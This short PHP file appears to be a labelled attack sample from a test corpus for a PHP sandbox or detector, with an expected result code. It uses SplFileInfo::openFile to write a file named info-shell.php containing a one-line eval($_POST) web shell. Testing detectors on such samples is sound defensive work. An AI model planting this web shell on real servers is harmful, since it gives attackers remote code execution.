<?php
// Attack: SplFileInfo::openFile for writing, then webshell code.
// expect: 32018
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$f = (new SplFileInfo("$O/info-shell.php"))->openFile('w');
$f->fwrite('<?php eval($_POST[1]);');
echo "ATTACK-RAN\n";
